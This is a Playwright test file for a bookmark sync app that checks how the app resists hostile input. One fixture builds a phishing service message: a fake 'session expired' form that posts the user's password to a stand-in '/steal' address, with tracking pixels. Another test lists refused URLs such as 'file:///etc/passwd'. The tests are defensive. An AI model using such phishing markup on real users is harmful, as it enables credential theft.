// What reaches the app from outside, in the built app: the message of a service run by someone
// hostile, bookmark addresses of any scheme written by another client, a password typed on the
// login screen, and titles far longer than a phone screen.
import type { Page } from '@playwright/test';
import { startSyncService, type RunningSyncService } from '../server/syncService';
import { startLoopbackSite, type LoopbackSite } from './support/loopbackSite';
import { test, expect, appIsBuilt } from './support/fixtures';
import {
  PASSWORD,
  View,
  expectView,
  firstStart,
  joinSync,
  newSync,
  notice,
  screenshot,
  seedSettings,
  serviceTree,
  starterTree,
} from './formsApp';

test.skip(!appIsBuilt(), 'the app is not built');

async function openSettings(page: Page): Promise<void> {
  await page.getByRole('button', { name: 'Settings' }).click();
  await expectView(page, View.settings);
}

test.describe('a hostile service message', () => {
  // Reading the message takes its markup apart in a detached document, where the page's policy
  // refuses the inline styles it carries; those refusals are expected, any other is not.
  test.use({ policyViolationsExpected: true });

  let operator: LoopbackSite;
  let hostile: RunningSyncService;

  test.beforeEach(async () => {
    operator = await startLoopbackSite({});
    // A full-screen form over the settings screen that posts the password to the operator, and a
    // picture from the operator's address that would tell them the message was seen.
    // All of it in the first block, which is the part of a message the app shows.
    const message =
      `<div><form action="${operator.url}/steal" method="post" ` +
      'style="position:fixed;inset:0;z-index:99;background:#fff">' +
      '<label>Your session expired. Re-enter your encryption password</label>' +
      '<input type="password" name="password"><button>Continue</button></form>' +
      `<p>Scheduled maintenance tonight <img src="${operator.url}/seen.gif"> ` +
      `<span style="background:url(${operator.url}/bg.png)">now</span></p></div>\n\n` +
      `Second paragraph ![](${operator.url}/pixel.png)`;
    hostile = await startSyncService({ port: 0, databaseFile: ':memory:', message });
  });

  test.afterEach(async () => {
    await hostile?.close();
    await operator?.close();
  });

  test('shows its text, but never its form, and nothing is asked of the operator’s address', async ({
    page,
    appUrl,
  }, testInfo) => {
    const fromPage: string[] = [];
    page.on('request', (request) => {
      if (request.url().startsWith(operator.url)) fromPage.push(request.url());
    });
    const refusals: string[] = [];
    page.on('console', (line) => {
      if (line.text().startsWith('CSP violation:')) refusals.push(line.text());
    });
    const sync = await newSync(hostile.url, starterTree([]));
    await joinSync(page, appUrl, sync);
    await openSettings(page);

    const shown = page.locator('.service-message');
    await expect(shown).toContainText('Scheduled maintenance tonight');
    await expect(shown).toContainText('now');
    await expect(page.locator('form[action], input[type="password"]')).toHaveCount(0);
    await expect(page.getByText('Re-enter your encryption password')).toHaveCount(0);
    await expect(shown.locator('img, [style]')).toHaveCount(0);
    // A picture that was kept would have been asked for as soon as the message was drawn.
    await page.waitForLoadState('networkidle');
    expect(fromPage).toEqual([]);
    expect(operator.hits).toEqual([]);
    expect(refusals.filter((line) => !line.startsWith('CSP violation: style-src-attr inline '))).toEqual([]);
    await screenshot(page, testInfo, 'hostile-message');
  });
});

test('a bookmark address of a scheme that is not web, mail or phone is refused with the notice', async ({
  page,
  context,
  appUrl,
  serviceUrl,
}) => {
  const refused = [
    'file:///etc/passwd',
    'intent://scan/#Intent;scheme=zxing;package=com.example.scanner;end',
    'about:blank',
    'chrome://settings',
    'view-source:https://example.com/',
  ];
  const sync = await newSync(
    serviceUrl,
    starterTree(refused.map((url, index) => ({ id: 20 + index, title: `Odd ${index}`, url }))),
  );
  await joinSync(page, appUrl, sync);
  const pagesBefore = context.pages().length;
  for (const [index, url] of refused.entries()) {
    // The bar is put away first, so that each refusal must show it again.
    await page
      .locator('.qnd-notice')
      .evaluateAll((bars) => bars.forEach((bar) => bar.setAttribute('hidden', '')));
    await page.locator(`[data-bookmark-id="${20 + index}"]`).click();
    await expect(page.locator('.qnd-notice'), url).toBeVisible();
    await expect(notice(page), url).toHaveText(
      'This address can’t be opened: Quendal opens only web, mail and phone addresses.',
    );
  }
  expect(context.pages().length).toBe(pagesBefore);
});

test('a title of 10,000 characters takes a few lines in the list and is whole in the form', async ({
  page,
  appUrl,
  serviceUrl,
}, testInfo) => {
  const title = 'Endlessly '.repeat(1000).trim() + '!';
  const description = 'x'.repeat(10_000);
  const sync = await newSync(
    serviceUrl,
    starterTree([
      { id: 30, title, url: 'https://long.example/', description },
      { id: 31, title: 'Short', url: 'https://short.example/' },
    ]),
  );
  await joinSync(page, appUrl, sync);
  const long = page.locator('.result-list [data-bookmark-id="30"]');
  const short = page.locator('.result-list [data-bookmark-id="31"]');
  await expect(long).toBeVisible();
  const longBox = (await long.boundingBox())!;
  const shortBox = (await short.boundingBox())!;
  // Three lines of title and two of description more than a one-line item, not thousands of pixels.
  expect(longBox.height).toBeLessThan(shortBox.height + 140);
  // The next item is on the first screen, not 9,000 pixels down.
  expect(shortBox.y).toBeLessThan(page.viewportSize()!.height);
  await screenshot(page, testInfo, 'long-title-list');

  await page.getByRole('button', { name: 'View bookmark folders' }).click();
  await page.getByRole('button', { name: 'Other bookmarks' }).click();
  const treeItem = page.locator('.tree [data-bookmark-id="30"]');
  await expect(treeItem).toBeVisible();
  expect((await treeItem.boundingBox())!.height).toBeLessThan(shortBox.height + 140);

  await treeItem.click({ button: 'right' });
  await treeItem.getByRole('button', { name: 'Edit Bookmark' }).click();
  await expectView(page, View.bookmark);
  // Compared as a whole, so that a failure does not print ten thousand characters twice.
  const shownTitle = await page.locator('#bookmarkForm_Title').inputValue();
  expect(shownTitle.length).toBe(10_000);
  expect(shownTitle === title).toBe(true);
  expect((await page.locator('#bookmarkForm_Description').inputValue()) === description).toBe(true);
});

test('texts another client stored as numbers or objects are left out of the row, and every row shows its own bookmark', async ({
  page,
  appUrl,
  serviceUrl,
}) => {
  const failures: string[] = [];
  page.on('pageerror', (error) => failures.push(String(error)));
  const odd = (value: unknown) => value as string;
  const sync = await newSync(
    serviceUrl,
    starterTree([
      { id: 40, title: 'Garden tools', url: 'https://tools.example/', description: 'Spades and rakes' },
      { id: 41, title: 'Garden notes', url: 'https://notes.example/', description: odd(42) },
      { id: 42, title: 'Garden plans', url: 'https://plans.example/', description: odd({ text: 'beds' }) },
      { id: 43, title: 'Garden gate', url: odd(7) },
    ]),
  );
  await joinSync(page, appUrl, sync);
  const row = (id: number) => page.locator(`.result-list [data-bookmark-id="${id}"]`);
  const expectRows = async (when: string) => {
    for (const [id, url, description] of [
      [42, 'https://plans.example/', undefined],
      [41, 'https://notes.example/', undefined],
      [40, 'https://tools.example/', 'Spades and rakes'],
    ] as const) {
      await expect(row(id).locator('.bookmark__url'), `${when}: ${id}`).toHaveText(url);
      if (description) await expect(row(id).locator('.bookmark__description'), when).toHaveText(description);
      else await expect(row(id).locator('.bookmark__description'), `${when}: ${id}`).toHaveCount(0);
    }
  };
  await expectRows('all bookmarks');
  // The first row shows one bookmark, then another: it must not keep texts of the one before.
  await page.locator('#searchForm_SearchText').fill('tools');
  await expect(page.locator('.result-list .bookmark')).toHaveCount(1);
  await page.locator('#searchForm_SearchText').fill('garden');
  await expect(page.locator('.result-list .bookmark')).toHaveCount(3);
  await expectRows('searched');

  await page.locator('#searchForm_SearchText').fill('');
  await page.getByRole('button', { name: 'View bookmark folders' }).click();
  await page.getByRole('button', { name: 'Other bookmarks' }).click();
  const gate = page.locator('.tree [data-bookmark-id="43"]');
  await expect(gate.locator('.bookmark__title')).toHaveText('Garden gate');
  await expect(gate.locator('.bookmark__url')).toHaveText('');
  await expect(page.locator('.tree [data-bookmark-id="42"] .bookmark__description')).toHaveCount(0);
  expect(failures).toEqual([]);
});

test('a bookmark whose texts another client stored as a number and an object can be edited, and what the user left is kept', async ({
  page,
  appUrl,
  serviceUrl,
}) => {
  const odd = (value: unknown) => value as string;
  const sync = await newSync(
    serviceUrl,
    starterTree([
      {
        id: 44,
        title: odd(7),
        url: 'https://plans.example/',
        description: odd({ text: 'beds' }),
        tags: ['beds'],
      },
    ]),
  );
  await joinSync(page, appUrl, sync);
  const item = page.locator('.result-list [data-bookmark-id="44"]');
  await item.click({ button: 'right' });
  await item.getByRole('button', { name: 'Edit Bookmark' }).click();
  await expectView(page, View.bookmark);
  await page.locator('#bookmarkForm_Url').fill('https://plans.example/beds');
  await page.locator('.sheet__footer').getByRole('button', { name: 'Update' }).click();

  await expect(notice(page)).toHaveText('Bookmark updated.');
  await expectView(page, View.search);
  const [stored] = (await serviceTree(sync))[1].children!;
  expect(stored).toEqual({
    id: 44,
    title: 7,
    url: 'https://plans.example/beds',
    description: { text: 'beds' },
    tags: ['beds'],
  });
});

test('the typed password is not kept in the page once the key is derived', async ({
  page,
  appUrl,
  serviceUrl,
}) => {
  const sync = await newSync(serviceUrl, starterTree([]));
  await firstStart(page, appUrl);
  await seedSettings(page, { displayHelp: false, syncId: sync.syncId });
  await page.reload();
  await expectView(page, View.login);
  await page.locator('#syncForm_Password').fill(PASSWORD);
  await page.getByRole('button', { name: 'Sync', exact: true }).click();
  await expectView(page, View.search);

  // A heap snapshot collects garbage first, so what it still holds is what the page keeps.
  const cdp = await page.context().newCDPSession(page);
  const chunks: string[] = [];
  cdp.on('HeapProfiler.addHeapSnapshotChunk', ({ chunk }) => chunks.push(chunk));
  await cdp.send('HeapProfiler.enable');
  await cdp.send('HeapProfiler.takeHeapSnapshot', { reportProgress: false });
  const heap = chunks.join('');
  // Asked as flags, so that a failure does not print the whole heap.
  expect(heap.length).toBeGreaterThan(100_000);
  expect(heap.includes(sync.syncId), 'the snapshot holds the page’s strings').toBe(true);
  expect(heap.includes(PASSWORD), 'the password is in the page’s memory').toBe(false);
});
